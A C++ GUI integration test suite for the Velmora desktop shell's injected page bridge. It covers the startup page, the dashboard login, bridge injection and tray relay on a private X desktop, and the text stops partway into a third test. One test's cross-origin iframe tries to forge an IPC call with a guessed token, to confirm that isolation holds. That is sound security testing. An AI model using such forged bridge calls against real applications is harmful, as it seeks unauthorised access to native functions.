// The page bridge in the real shell on GTK: the whole application assembled by app_runtime, a
// demo backend started as the custom backend command and serving a test dashboard on loopback,
// and the injected script running in the real WebKit page. Each test runs on a private X server
// with a small window manager (openbox), so that minimise, maximise and the folder picker behave
// as on a desktop, and with a recording xdg-open first on PATH.

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <fcntl.h>
#include <poll.h>
#include <signal.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>


#include <chrono>
#include <condition_variable>
#include <cstdio>
#include <expected>
#include <filesystem>
#include <functional>
#include <map>
#include <mutex>
#include <algorithm>
#include <optional>
#include <string>
#include <thread>

#include "backend/app_types.hpp"
#include "bridge/injection.hpp"
#include "common/test_support.hpp"
#include "framework/framework.hpp"
#include "framework/gtk/platform_gtk.hpp"
#include "framework/process.hpp"
#include "framework/updater_install.hpp"
#include "log/logging.hpp"
#include "page_eval.hpp"
#include "startup/app_runtime.hpp"
#include "startup/ui_dispatch.hpp"
#include "tray/menu_state.hpp"

namespace {

namespace fs = std::filesystem;
using framework::Json;
using namespace std::chrono_literals;
using test_support::ScopedEnv;
using test_support::TempDir;

constexpr auto WAIT_LIMIT = 20s;

// A child process this test owns: started with a fixed argument list, ended and reaped by the
// destructor.
class OwnedProcess {
 public:
  OwnedProcess() = default;
  // Standard output and error go to `output` when given, else to the null device.
  explicit OwnedProcess(std::vector<std::string> argv, int keep_fd = -1, const fs::path& output = {}) {
    m_pid = ::fork();
    if (m_pid == 0) {
      const int null_fd = ::open("/dev/null", O_RDWR);
      const int out_fd = output.empty() ? null_fd : ::open(output.c_str(), O_WRONLY | O_CREAT | O_APPEND, 0600);
      ::dup2(null_fd, STDIN_FILENO);
      ::dup2(out_fd, STDOUT_FILENO);
      ::dup2(out_fd, STDERR_FILENO);
      if (keep_fd >= 0) {
        ::fcntl(keep_fd, F_SETFD, 0);
      }
      std::vector<char*> args;
      for (auto& arg : argv) {
        args.push_back(arg.data());
      }
      args.push_back(nullptr);
      ::execvp(args[0], args.data());
      ::_exit(127);
    }
  }
  OwnedProcess(OwnedProcess&& other) noexcept : m_pid(std::exchange(other.m_pid, -1)) {}
  OwnedProcess& operator=(OwnedProcess&& other) noexcept {
    stop();
    m_pid = std::exchange(other.m_pid, -1);
    return *this;
  }
  ~OwnedProcess() { stop(); }
  [[nodiscard]] pid_t pid() const { return m_pid; }
  // Whether the process still runs; reaps it when it has ended.
  bool running() {
    if (m_pid > 0 && ::waitpid(m_pid, nullptr, WNOHANG) == m_pid) {
      m_pid = -1;
    }
    return m_pid > 0;
  }
  void stop() {
    if (m_pid <= 0) {
      return;
    }
    ::kill(m_pid, SIGTERM);
    for (int i = 0; i < 100; ++i) {
      if (::waitpid(m_pid, nullptr, WNOHANG) == m_pid) {
        m_pid = -1;
        return;
      }
      std::this_thread::sleep_for(20ms);
    }
    ::kill(m_pid, SIGKILL);
    ::waitpid(m_pid, nullptr, 0);
    m_pid = -1;
  }

 private:
  pid_t m_pid = -1;
};

// A private X server (its display chosen by the server) with openbox managing it.
class PrivateDesktop {
 public:
  PrivateDesktop() {
    int fds[2];
    if (::pipe2(fds, O_CLOEXEC) != 0) {
      ADD_FAILURE() << "pipe";
      return;
    }
    m_server = OwnedProcess({"Xvfb", "-displayfd", std::to_string(fds[1]), "-screen", "0", "1600x1000x24",
                             "-nolisten", "tcp", "-noreset"},
                            fds[1]);
    ::close(fds[1]);
    // Xvfb writes its display number once it accepts clients; one that ends first closes the pipe.
    std::string number;
    const auto deadline = std::chrono::steady_clock::now() + test_support::scaled(20s);
    for (char c = 0; c != '\n' && std::chrono::steady_clock::now() < deadline;) {
      pollfd readable{fds[0], POLLIN, 0};
      if (::poll(&readable, 1, 50) <= 0) {
        continue;
      }
      if (::read(fds[0], &c, 1) != 1) {
        break;
      }
      if (c != '\n') {
        number.push_back(c);
      }
    }
    ::close(fds[0]);
    if (number.empty()) {
      ADD_FAILURE() << "Xvfb did not report its display within " << test_support::scaled(20s);
      return;
    }
    display = ":" + number;
    ::setenv("DISPLAY", display.c_str(), 1);
    // The window manager announces itself on the root window; on a loaded machine (sanitizer
    // builds running side by side) that can take a while. One that ended before it did is
    // started again.
    const fs::path wm_log = m_logs.path() / "openbox.log";
    int starts = 0;
    const bool managed = test_support::wait_until(
        [&] {
          if (!m_wm.running()) {
            if (starts == 3) {
              return false;
            }
            ++starts;
            m_wm = OwnedProcess({"openbox", "--sm-disable"}, -1, wm_log);
          }
          return std::system(("xprop -display " + display +
                              " -root _NET_SUPPORTING_WM_CHECK 2>/dev/null | grep -q 'window id'").c_str()) == 0;
        },
        std::chrono::seconds(45));
    EXPECT_TRUE(managed) << "openbox did not start on " << display << " (started " << starts << " times, "
                         << (m_wm.running() ? "still running" : "ended") << "); its output:\n"
                         << test_support::read_file(wm_log);
  }

  // xdotool on this display; its output, or nullopt when it failed.
  std::optional<std::string> xdotool(const std::string& args) const {
    const std::string command = "DISPLAY=" + display + " xdotool " + args + " 2>/dev/null";
    std::FILE* pipe = ::popen(command.c_str(), "r");
    if (pipe == nullptr) {
      return std::nullopt;
    }
    std::string out;
    char buffer[256];
    for (std::size_t n; (n = std::fread(buffer, 1, sizeof buffer, pipe)) > 0;) {
      out.append(buffer, n);
    }
    return ::pclose(pipe) == 0 ? std::optional<std::string>(out) : std::nullopt;
  }

  std::string display;

 private:
  TempDir m_logs{"velmora-desktop-wm"};
  OwnedProcess m_server;
  OwnedProcess m_wm;
};

// The other-origin server: the files of a folder; "/go" answered with a redirect (302) to a given
// address after a given delay; every POST (a beacon) appended to a file. It writes its port to a
// file once it listens.
constexpr std::string_view OTHER_ORIGIN_SERVER = R"py(
import http.server, os, socket, sys, time
host, port, root, target, delay_ms, posts, ready = sys.argv[1:8]
class Handler(http.server.SimpleHTTPRequestHandler):
    def __init__(self, *args, **kwargs):
        super().__init__(*args, directory=root, **kwargs)
    def log_message(self, *args):
        pass
    def do_GET(self):
        if self.path.startswith("/go"):
            time.sleep(int(delay_ms) / 1000)
            self.send_response(302)
            self.send_header("Location", target)
            self.send_header("Content-Length", "0")
            self.end_headers()
            return
        super().do_GET()
    def do_POST(self):
        body = self.rfile.read(int(self.headers.get("Content-Length") or 0))
        with open(posts, "ab") as out:
            out.write(self.path.encode() + b" " + body.replace(b"\n", b" ") + b"\n")
        self.send_response(204)
        self.end_headers()
class Server(http.server.ThreadingHTTPServer):
    address_family = socket.AF_INET6 if ":" in host else socket.AF_INET
    daemon_threads = True
server = Server((host, int(port)), Handler)
with open(ready + ".tmp", "w") as out:
    out.write(str(server.server_address[1]))
os.rename(ready + ".tmp", ready)
server.serve_forever()
)py";

// Pages of another origin, from the server above on a loopback address (127.0.0.1 unless told
// otherwise) and a port of its own choosing unless told one. A test asserts `started()` before it
// uses one: a server that did not start (a port taken, a slow machine) fails the test there,
// with what the server said, instead of a navigation to port 0 later.
struct ServerOptions {
  std::string host = "127.0.0.1";
  std::uint16_t port = 0;
  std::string redirect_to = "/";
  int redirect_delay_ms = 0;
};

class OtherOriginServer {
 public:
  explicit OtherOriginServer(const std::map<std::string, std::string>& pages, const ServerOptions& options = {})
      : m_host(options.host) {
    for (const auto& [name, text] : pages) {
      test_support::write_file(m_dir / "site" / name, text);
    }
    test_support::write_file(m_dir / "server.py", std::string(OTHER_ORIGIN_SERVER));
    // The port file appears (by a rename, whole) once the server listens.
    const fs::path ready = m_dir / "port";
    m_process = OwnedProcess({"python3", (m_dir / "server.py").string(), m_host, std::to_string(options.port),
                              (m_dir / "site").string(), options.redirect_to, std::to_string(options.redirect_delay_ms),
                              (m_dir / "posts").string(), ready.string()},
                             -1, m_dir / "server.log");
    const bool listening = test_support::wait_until([&] { return fs::exists(ready) || !m_process.running(); }, 20s) &&
                           fs::exists(ready);
    if (listening) {
      m_port = test_support::read_file(ready);
    } else {
      m_failure = "the other-origin server did not start on " + m_host + " within " +
                  std::to_string(test_support::scaled(20s).count()) + " ms (" +
                  (m_process.running() ? "still running" : "it ended") + "); its output:\n" +
                  test_support::read_file(m_dir / "server.log");
    }
  }
  // Whether the server listens; when not, why.
  [[nodiscard]] testing::AssertionResult started() const {
    if (m_failure.empty()) {
      return testing::AssertionSuccess();
    }
    return testing::AssertionFailure() << m_failure;
  }
  [[nodiscard]] std::string origin() const {
    return "http://" + (m_host.find(':') != std::string::npos ? "[" + m_host + "]" : m_host) + ":" + m_port;
  }
  // What was posted to the server, one "<path> <body>" a line.
  [[nodiscard]] std::vector<std::string> posts() const {
    return test_support::split_lines(test_support::read_file(m_dir / "posts"));
  }

 private:
  TempDir m_dir{"velmora-other-origin"};
  std::string m_host;
  std::string m_port;
  std::string m_failure;
  OwnedProcess m_process;
};

// The page calls the web views receive, as the page object sent them (an emission hook sees each
// one before the shell answers it); a document committed in a main frame starts a new list, so the
// list holds the calls of the document shown. Each entry: {"command": ..., "args": ...}.
class CallRecorder {
 public:
  CallRecorder()
      : m_class(g_type_class_ref(WEBKIT_TYPE_WEB_VIEW)),
        m_message_signal(g_signal_lookup("user-message-received", WEBKIT_TYPE_WEB_VIEW)),
        m_load_signal(g_signal_lookup("load-changed", WEBKIT_TYPE_WEB_VIEW)),
        m_message_hook(g_signal_add_emission_hook(m_message_signal, 0, on_message, this, nullptr)),
        m_load_hook(g_signal_add_emission_hook(m_load_signal, 0, on_load, this, nullptr)) {}
  CallRecorder(const CallRecorder&) = delete;
  CallRecorder& operator=(const CallRecorder&) = delete;
  ~CallRecorder() {
    g_signal_remove_emission_hook(m_message_signal, m_message_hook);
    g_signal_remove_emission_hook(m_load_signal, m_load_hook);
    g_type_class_unref(m_class);
  }

  [[nodiscard]] Json calls() const {
    std::lock_guard lock(m_mutex);
    return m_calls;
  }
  [[nodiscard]] std::vector<std::string> commands() const {
    std::vector<std::string> commands;
    for (const auto& call : calls()) {
      commands.push_back(call["command"].is_string() ? call["command"].get<std::string>() : call["command"].dump());
    }
    return commands;
  }
  void clear() {
    std::lock_guard lock(m_mutex);
    m_calls = Json::array();
  }

 private:
  static gboolean on_message(GSignalInvocationHint*, guint count, const GValue* values, gpointer data) {
    auto* message = count > 1 ? WEBKIT_USER_MESSAGE(g_value_get_object(&values[1])) : nullptr;
    GVariant* parameters = message != nullptr ? webkit_user_message_get_parameters(message) : nullptr;
    if (parameters != nullptr && g_variant_is_of_type(parameters, G_VARIANT_TYPE("(ss)"))) {
      const char* document = nullptr;
      const char* text = nullptr;
      g_variant_get(parameters, "(&s&s)", &document, &text);
      const auto call = Json::parse(text, nullptr, false);
      if (call.is_object()) {
        auto* self = static_cast<CallRecorder*>(data);
        std::lock_guard lock(self->m_mutex);
        self->m_calls.push_back(Json{{"command", call.value("command", Json())}, {"args", call.value("args", Json())}});
      }
    }
    return TRUE;
  }
  static gboolean on_load(GSignalInvocationHint*, guint count, const GValue* values, gpointer data) {
    if (count > 1 && g_value_get_enum(&values[1]) == WEBKIT_LOAD_COMMITTED) {
      static_cast<CallRecorder*>(data)->clear();
    }
    return TRUE;
  }

  gpointer m_class;
  guint m_message_signal;
  guint m_load_signal;
  gulong m_message_hook;
  gulong m_load_hook;
  mutable std::mutex m_mutex;
  Json m_calls = Json::array();
};

// The test dashboard. Before the bridge script runs, its own script replaces window.open with a
// recorder (so that the bridge keeps that as the page's own function) and marks the document.
constexpr std::string_view DASHBOARD = R"html(<!doctype html>
<html><head><meta charset="utf-8"><title>Bridge test dashboard</title>
<script>
  window.__nativeOpens = [];
  window.open = function () { window.__nativeOpens.push(Array.prototype.slice.call(arguments)); return null; };
  window.__documentMark = String(Math.random());
  window.__reloadedAtStart = sessionStorage.getItem("velmora:desktop-auth-bootstrap-reloaded:v1") === "true";
  if (location.search.indexOf("seed=empty") >= 0) { localStorage.setItem("chat.transportMode", ""); }
  if (location.search.indexOf("dev") >= 0) { window.__DEV__ = true; }
  if (location.search.indexOf("prod") >= 0) { window.process = { env: { NODE_ENV: "production" } }; }
  if (location.search.indexOf("node") >= 0) { window.process = { env: {} }; }
  window.__clicks = [];
  document.addEventListener("click", function (event) {
    window.__clicks.push(event.defaultPrevented);
    event.preventDefault();
  }, false);
  window.__warnings = [];
  var nativeWarn = console.warn.bind(console);
  console.warn = function () {
    window.__warnings.push(Array.prototype.map.call(arguments, function (a) {
      return typeof a === "string" ? a : JSON.stringify(a);
    }));
    nativeWarn.apply(console, arguments);
  };
</script></head>
<body><main id="app"><h1>Dashboard</h1></main></body></html>
)html";

class BridgePageGui : public testing::Test {
 protected:
  using Scenario = std::function<void(const framework::AppHandle&)>;

  void SetUp() override {
    const auto& home = m_scratch.path();
    fs::create_directories(home / "runtime");
    fs::permissions(home / "runtime", fs::perms::owner_all);
    // Shells of tests that run side by side must not hand over to each other.
    fs::create_directories(home / "instance");
    fs::permissions(home / "instance", fs::perms::owner_all);
    fs::create_directories(home / "bin");
    test_support::write_file(home / "webui" / "index.html", DASHBOARD);
    test_support::write_file(home / "bin" / "xdg-open",
                             "#!/bin/sh\nprintf '%s\\n' \"$@\" >> '" + (home / "opened").string() + "'\n");
    ::chmod((home / "bin" / "xdg-open").c_str(), 0755);
    m_port = test_support::free_port();
    backend_url = "http://127.0.0.1:" + std::to_string(m_port) + "/";
    const char* path = std::getenv("PATH");
    for (auto& [name, value] : std::vector<std::pair<std::string, std::optional<std::string>>>{
             {"HOME", home.string()},
             {"VELMORA_ROOT", (home / "root").string()},
             {"VELMORA_DESKTOP_LOG_PATH", (home / "desktop.log").string()},
             {"XDG_RUNTIME_DIR", (home / "runtime").string()},
             {"VELMORA_DESKTOP_INSTANCE_DIR", (home / "instance").string()},
             {"XDG_CONFIG_HOME", (home / "config").string()},
             {"XDG_CACHE_HOME", (home / "cache").string()},
             {"XDG_DATA_HOME", (home / "data").string()},
             {"WEBKIT_DISABLE_DMABUF_RENDERER", "1"},
             {"GSETTINGS_BACKEND", "memory"},
             {"NO_AT_BRIDGE", "1"},
             {"WEBKIT_A11Y_BUS_ADDRESS", ""},
             {"LANG", std::nullopt},
             {"LC_ALL", std::nullopt},
             {"VELMORA_DESKTOP_LOCALE", std::nullopt},
             {"VELMORA_BACKEND_URL", backend_url},
             // The shell's own bound on the backend's start only guards against a hang: scaled.
             {"VELMORA_BACKEND_TIMEOUT_MS", std::to_string(test_support::scaled(60s).count())},
             {"VELMORA_DESKTOP_MANUAL_DOWNLOAD_URL", "https://downloads.example/velmora"},
             // The update commands answer without reaching any server.
             {"VELMORA_DESKTOP_UPDATER_STABLE_ENDPOINT", "not a url"},
             {"VELMORA_DESKTOP_UPDATER_NIGHTLY_ENDPOINT", "not a url"},
             {"PATH", (home / "bin").string() + ":" + (path ? path : "/usr/bin:/bin")},
         }) {
      m_env.push_back(std::make_unique<ScopedEnv>(name, value));
    }
    set_backend_command("");
  }

  // The demo backend as the custom backend command, with `extra` switches.
  void set_backend_command(const std::string& extra) {
    m_command.reset();  // restores the variable first, so that the new value is the one that stays
    m_command = std::make_unique<ScopedEnv>(
        "VELMORA_BACKEND_CMD", "python3 " + test_support::demo_backend_script().string() +
                                   " --port " + std::to_string(m_port) +
                                   " --webui-dir " + (m_scratch.path() / "webui").string() + " " + extra);
  }

  // Runs the shell until the scenario (on a thread of its own) returns.
  void run(const Scenario& scenario) {
    desktop.emplace();
    platform.emplace();
    framework::App app = app_runtime::build_application(*platform);
    const auto handle = app.handle();
    std::thread worker([&, handle] {
      scenario(handle);
      handle.exit(0);
    });
    // Below the test's limit in ctest (120 s, scaled alike), so that the watchdog's failure shows.
    shell_gui_test::run_with_watchdog(handle, std::chrono::seconds(110),
                                      [&] { return app.run(app_runtime::handle_run_event); });
    worker.join();
  }

  // Evaluates a script in the main window's page and answers its completion value as the page's
  // JSON.stringify writes it (keys in the page's order; null for undefined).
  std::optional<Json> eval(const framework::AppHandle& app, const std::string& script,
                           std::chrono::milliseconds limit = WAIT_LIMIT) {
    auto text = eval_raw(app, "(function () { var v = (0, eval)(" + Json(script).dump() +
                                  "); return v === undefined ? 'null' : JSON.stringify(v); })()",
                         limit);
    if (!text || !text->is_string()) {
      return std::nullopt;
    }
    return Json::parse(text->get<std::string>(), nullptr, false);
  }

  std::optional<Json> eval_raw(const framework::AppHandle& app, const std::string& script,
                               std::chrono::milliseconds limit = WAIT_LIMIT) {
    // Shared with the main thread, which may answer after this wait has given up.
    struct Answer {
      std::mutex mutex;
      std::condition_variable ready;
      std::optional<Json> value;
      void set(Json json) {
        std::lock_guard lock(mutex);
        value = std::move(json);
        ready.notify_all();
      }
    };
    auto answer = std::make_shared<Answer>();
    auto* gtk = &*platform;
    auto posted = app.run_on_main_thread([gtk, script, answer] {
      auto started = gtk->eval_with_result("main", script, [answer](std::expected<std::string, std::string> value) {
        answer->set(value ? (value->empty() ? Json() : Json::parse(*value, nullptr, false))
                          : Json{{"evalError", value.error()}});
      });
      if (!started) {
        answer->set(Json{{"evalError", started.error()}});
      }
    });
    if (!posted) {
      return std::nullopt;
    }
    std::unique_lock lock(answer->mutex);
    if (!answer->ready.wait_for(lock, test_support::scaled(limit), [&] { return answer->value.has_value(); })) {
      ADD_FAILURE() << "the page did not answer a script within " << test_support::scaled(limit) << ": " << script;
      return std::nullopt;
    }
    if (answer->value->is_object() && answer->value->contains("evalError")) {
      return std::nullopt;
    }
    return answer->value;
  }

  // What a failed wait last saw of the main window's page: its address, document, bridge and
  // login, read without waiting long for a page that does not answer.
  std::string page_state(const framework::AppHandle& app) {
    const auto state = eval(app,
                            "(function () { var s = {}; function read(name, f) { try { s[name] = f(); } catch (e) { s[name] = 'threw ' + e; } }"
                            " read('href', () => location.href); read('readyState', () => document.readyState);"
                            " read('timeOrigin', () => performance.timeOrigin); read('bridge', () => typeof window.velmoraDesktop);"
                            " read('reloadedAtStart', () => window.__reloadedAtStart); read('token', () => localStorage.getItem('token'));"
                            " read('trayListener', () => typeof window.__velmoraDesktopTrayRestartState.unlistenTrayRestartBackendEvent);"
                            " return s; })()",
                            5s);
    std::string commands;
    for (const auto& command : recorder.commands()) {
      commands += (commands.empty() ? "" : " ") + command;
    }
    return (state ? "the page: " + state->dump() : std::string("the page did not answer")) + "; its calls: " + commands;
  }

  // Waits until `expression` is true in the page; an expiry names the expression, its last
  // answer and the page.
  testing::AssertionResult await_true(const framework::AppHandle& app, const std::string& expression,
                                      std::chrono::milliseconds limit = WAIT_LIMIT) {
    std::optional<Json> last;
    if (test_support::wait_until(
            [&] {
              last = eval(app, "(function () { try { var v = (" + expression +
                                   "); return v === true || typeof v !== 'object' ? v : String(v); } catch (e) { return 'threw ' + e; } })()");
              return last == Json(true);
            },
            limit)) {
      return testing::AssertionSuccess();
    }
    return testing::AssertionFailure() << "waited " << test_support::scaled(limit) << " for the page to make this true: "
                                       << expression << "; its last answer: " << (last ? last->dump() : "none") << "; "
                                       << page_state(app);
  }

  // Waits for a page promise and answers what it resolved with ({"rejected": text} when it
  // rejected).
  Json await_value(const framework::AppHandle& app, const std::string& expression) {
    auto settled = try_await_value(app, expression, WAIT_LIMIT);
    if (!settled) {
      ADD_FAILURE() << settled.error();
      return Json();
    }
    return *settled;
  }

  // The same, answering why there is no value when the promise could not be started, did not
  // settle within `limit`, or the document that ran it was replaced meanwhile (its answer went
  // with it).
  std::expected<Json, std::string> try_await_value(const framework::AppHandle& app, const std::string& expression,
                                                   std::chrono::milliseconds limit) {
    const std::string slot = "__slot" + std::to_string(++m_slots);
    // The document's time origin tells a replaced document from the one that runs the promise.
    const auto started = eval(app, "window." + slot + " = undefined; Promise.resolve().then(() => " + expression +
                                       ").then(v => { window." + slot + " = { v: v === undefined ? null : v }; }, e => { window." +
                                       slot + " = { rejected: String(e) }; }); String(performance.timeOrigin)");
    if (!started || !started->is_string()) {
      return std::unexpected(expression + " could not be started; " + page_state(app));
    }
    if (const auto settled = await_true(
            app, "window." + slot + " !== undefined || String(performance.timeOrigin) !== " + started->dump(), limit);
        !settled) {
      return std::unexpected(expression + " (started in the document of time origin " + started->get<std::string>() +
                             ") did not settle: " + settled.message());
    }
    if (eval(app, "window." + slot + " === undefined") != Json(false)) {
      return std::unexpected(expression + " (started in the document of time origin " + started->get<std::string>() +
                             ") lost its answer: the document was replaced; " + page_state(app));
    }
    auto value = eval(app, "window." + slot);
    if (!value || !value->is_object()) {
      return Json();
    }
    return value->contains("v") ? (*value)["v"] : *value;
  }

  // Waits until the dashboard has its bridge and the first desktop login's reload is behind it,
  // and the reloaded document's own login has ended: its token is stored (which sends calls of
  // its own) only after the token of the first document is already there. The bridge hands back
  // the login that runs; one that has ended is asked again, which leaves everything as it was.
  // After a change of web process WebKit may replace the dashboard's document once more; the
  // login asked of a document replaced meanwhile is lost with it, and the new one is waited for.
  // A login that the backend answered later than the shell's bound (a loaded machine) ends
  // without a token and the page asks again only hours later, so a dashboard still not ready
  // after a while is asked for the login once more. An expiry names the step that did not finish
  // and what it last saw of the page.
  testing::AssertionResult await_dashboard(const framework::AppHandle& app) {
    const test_support::WaitBudget budget(60s);
    const auto left = [&] { return budget.limit(WAIT_LIMIT); };
    const std::string login = "window.velmoraDesktop.refreshAuthSession().then((reply) => reply.ok)";
    std::string last = "nothing (no time was left)";
    for (int attempt = 1; !budget.expired(); ++attempt) {
      const auto ready = await_true(app, "location.href.startsWith(" + Json(backend_url).dump() +
                                             ") && document.readyState === 'complete' && !!window.velmoraDesktop && "
                                             "window.__reloadedAtStart === true && "
                                             "localStorage.getItem('token') === 'desktop-token' && "
                                             "typeof window.__velmoraDesktopTrayRestartState.unlistenTrayRestartBackendEvent === 'function'",
                                    left());
      const bool logged_in = ready && test_support::wait_until([&] {
        return std::ranges::count(recorder.commands(), std::string("desktop_bridge_get_auth_token")) > 0;
      }, left());
      const auto answer = try_await_value(app, login, left());
      if (logged_in && answer == Json(true)) {
        return testing::AssertionSuccess();
      }
      const std::string answered = answer ? "answered " + answer->dump() + "; " + page_state(app) : answer.error();
      last = "attempt " + std::to_string(attempt) + ": " +
             (ready && !logged_in ? "the dashboard sent no desktop_bridge_get_auth_token; its desktop login " + answered
              : ready ? "the dashboard was ready; its desktop login " + answered
                    : std::string(ready.message()) + "; asked for the login again: " + answered);
    }
    return testing::AssertionFailure() << "the dashboard was not ready with its desktop login ended within "
                                       << test_support::scaled(60s) << "; "
                                       << last;
  }

  // The commands the page sent, in order.
  std::vector<std::string> sent_commands() const { return recorder.commands(); }

  std::vector<std::string> opened() const {
    return test_support::split_lines(test_support::read_file(m_scratch.path() / "opened"));
  }

  std::vector<std::string> log() const {
    std::vector<std::string> messages;
    for (const auto& line : test_support::split_lines(test_support::read_file(m_scratch.path() / "desktop.log"))) {
      if (auto entry = test_support::parse_log_line(line)) {
        messages.push_back(entry->message);
      }
    }
    return messages;
  }

  fs::path state_path() const { return m_scratch.path() / "root" / "data" / "desktop_state.json"; }
  [[nodiscard]] std::uint16_t backend_port() const { return m_port; }
  // Waits until the desktop log has a line with this message; an expiry names it and the log's
  // last lines.
  testing::AssertionResult await_log(const std::string& message) {
    std::vector<std::string> lines;
    if (test_support::wait_until(
            [&] {
              lines = log();
              return std::ranges::find(lines, message) != lines.end();
            },
            WAIT_LIMIT)) {
      return testing::AssertionSuccess();
    }
    auto failure = testing::AssertionFailure() << "waited " << test_support::scaled(WAIT_LIMIT) << " for the desktop log line \""
                                               << message << "\"; its last lines:";
    for (auto line = lines.size() > 10 ? lines.end() - 10 : lines.begin(); line != lines.end(); ++line) {
      failure << "\n  " << *line;
    }
    return failure;
  }

  TempDir m_scratch{"velmora-bridge-gui"};
  std::string backend_url;
  std::optional<PrivateDesktop> desktop;
  std::optional<framework::gtk::GtkPlatform> platform;
  CallRecorder recorder;

 private:
  std::vector<std::unique_ptr<ScopedEnv>> m_env;
  std::unique_ptr<ScopedEnv> m_command;
  std::uint16_t m_port = 0;
  int m_slots = 0;
};

TEST_F(BridgePageGui, BridgeObjectsOnTheDashboardOnlyAndTheCallsAtInjection) {
  // The backend starts slowly, so that the startup page is up for a while.
  set_backend_command("--startup-delay-ms 2500");
  run([&](const framework::AppHandle& app) {
    ASSERT_TRUE(await_true(app, "location.protocol === 'app:' && document.readyState === 'complete'"));
    // The startup page: the framework's page object, no bridge; the busy check answers from there.
    EXPECT_EQ(eval(app, "typeof window.velmoraDesktop + ' ' + typeof window.velmoraAppUpdater + ' ' + typeof window.__APP_IPC__"),
              Json("undefined undefined object"));
    EXPECT_EQ(await_value(app, "window.__APP_IPC__.invoke('desktop_bridge_restart_backend', {})"),
              (Json{{"ok", false}, {"reason", "Backend action already in progress."}}));
    EXPECT_EQ(await_value(app, "window.__APP_IPC__.invoke('desktop_bridge_stop_backend', {})"),
              (Json{{"ok", false}, {"reason", "Backend action already in progress."}}));

    ASSERT_TRUE(await_dashboard(app)) << eval(app, "location.href").value_or(Json()).dump();
    EXPECT_EQ(eval(app, "typeof window.velmoraDesktop.restartBackend + ' ' + typeof window.velmoraAppUpdater.getUpdateChannel"),
              Json("function function"));
    EXPECT_EQ(eval(app, "[window.velmoraDesktop.__shellBridge, window.velmoraDesktop.isDesktop, "
                        "document.documentElement.dataset.velmoraDesktopPlatform]"),
              (Json{true, true, "linux"}));
    // The startup page never got the script, even while the dashboard's load started from it.
    EXPECT_EQ(eval(app, "typeof window.__velmoraStartupRepairAvailable"), Json("undefined"));

    // The reloaded document's calls at injection, in order, then the login's own.
    const auto commands = sent_commands();
    ASSERT_GE(commands.size(), 4u);
    EXPECT_THAT(std::vector<std::string>(commands.begin(), commands.begin() + 4),
                testing::ElementsAre("plugin:event|listen", "desktop_bridge_set_auth_token",
                                     "desktop_bridge_set_shell_locale", "desktop_bridge_get_auth_token"));
    const auto calls = recorder.calls();
    EXPECT_EQ(calls[1]["args"], (Json{{"authToken", "desktop-token"}}));
    EXPECT_EQ(calls[2]["args"], (Json{{"locale", nullptr}}));
    EXPECT_EQ(calls[0]["args"]["event"], Json("velmora://tray-restart-backend"));
    EXPECT_EQ(calls[0]["args"]["target"], (Json{{"kind", "Any"}}));

    // A second evaluation after the first finished listening sends nothing and replaces nothing.
    ASSERT_TRUE(eval(app, "window.__before = window.velmoraDesktop; 1"));
    const auto count = sent_commands().size();
    ASSERT_TRUE(app.run_on_main_thread([app] { app_helpers::inject_desktop_bridge(*app.get_window("main")); }));
    ASSERT_TRUE(app.run_on_main_thread([app] { app_helpers::inject_desktop_bridge(*app.get_window("main")); }));
    std::this_thread::sleep_for(300ms);
    EXPECT_EQ(sent_commands().size(), count);
    EXPECT_EQ(eval(app, "window.__before === window.velmoraDesktop"), Json(true));

    // The bridge's own answer and the state of the backend it started.
    EXPECT_EQ(await_value(app, "window.velmoraDesktop.isDesktopRuntime()"), Json(true));
    EXPECT_EQ(await_value(app, "window.velmoraDesktop.getBackendState()"),
              (Json{{"running", true}, {"spawning", false}, {"restarting", false}, {"canManage", true}}));
    // The chat transport was seeded.
    EXPECT_EQ(eval(app, "localStorage.getItem('chat.transportMode')"), Json("websocket"));
  });
  EXPECT_THAT(log(), testing::Contains("page-load finished: " + backend_url));
}

TEST_F(BridgePageGui, OtherOriginsGetNoBridgeNeitherAsPageNorAsFrame) {
  const OtherOriginServer other({
      {"page.html", "<!doctype html><title>Other</title><p>other origin</p>"},
      {"frame.html", R"html(<!doctype html><script>
        var handler = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.appIpc;
        var report = { bridge: typeof window.velmoraDesktop, updater: typeof window.velmoraAppUpdater,
                       ipc: typeof window.__APP_IPC__, native: typeof window.__APP_IPC_NATIVE__ };
        function send(outcome) { report.call = outcome; parent.postMessage(report, "*"); }
        if (!handler) { send("no handler"); } else {
          var timer = setTimeout(function () { send("no answer"); }, 3000);
          Promise.resolve().then(function () {
            return handler.postMessage(JSON.stringify({ id: 1, command: "desktop_bridge_is_desktop_runtime", args: {}, token: "guess" }));
          }).then(function (reply) { clearTimeout(timer); send("answered: " + reply); },
                  function (error) { clearTimeout(timer); send("rejected: " + error); });
        }
      </script>)html"},
  });
  ASSERT_TRUE(other.started());
  run([&](const framework::AppHandle& app) {
    ASSERT_TRUE(await_dashboard(app));
    // A frame of another origin inside the dashboard: no bridge, no page object, and a message
    // made up to look like the framework's is not answered as a call.
    ASSERT_TRUE(eval(app, "window.__frameReport = null; window.addEventListener('message', e => { window.__frameReport = e.data; });"
                          "var f = document.createElement('iframe'); f.src = " + Json(other.origin() + "/frame.html").dump() +
                          "; document.body.appendChild(f); 1"));
    ASSERT_TRUE(await_true(app, "window.__frameReport !== null", 30s));
    const auto report = eval(app, "window.__frameReport");
    ASSERT_TRUE(report);
    EXPECT_EQ((*report)["bridge"], "undefined");
    EXPECT_EQ((*report)["updater"], "undefined");
    EXPECT_EQ((*report)["ipc"], "undefined");
    // No native call function either: only top-level documents get one.
    EXPECT_EQ((*report)["native"], "undefined");
    const std::string outcome = (*report)["call"];
    // No script message handler anywhere.
    EXPECT_EQ(outcome, "no handler");
    // The top page still has its bridge.
    EXPECT_EQ(eval(app, "window.velmoraDesktop.__shellBridge"), Json(true));

    // A page of another origin in the main window.
    ASSERT_TRUE(app.get_window("main")->navigate(other.origin() + "/page.html"));
    ASSERT_TRUE(await_true(app, "location.href === " + Json(other.origin() + "/page.html").dump() +
                                    " && document.title === 'Other' && document.readyState === 'complete'"));
    std::this_thread::sleep_for(300ms);
    EXPECT_EQ(eval(app, "typeof window.velmoraDesktop + ' ' + typeof window.velmoraAppUpdater + ' ' + typeof window.__APP_IPC_NATIVE__"),
              Json("undefined undefined undefined"));
    EXPECT_EQ(eval(app, "document.documentElement.dataset.velmoraDesktopPlatform === undefined"), Json(true));
  });
  EXPECT_THAT(log(), testing::Contains("page-load finished: " + other.origin() + "/page.html"));
}

TEST_F(BridgePageGui, TrayRestartRelay) {
  run([&](const framework::AppHandle& app) {
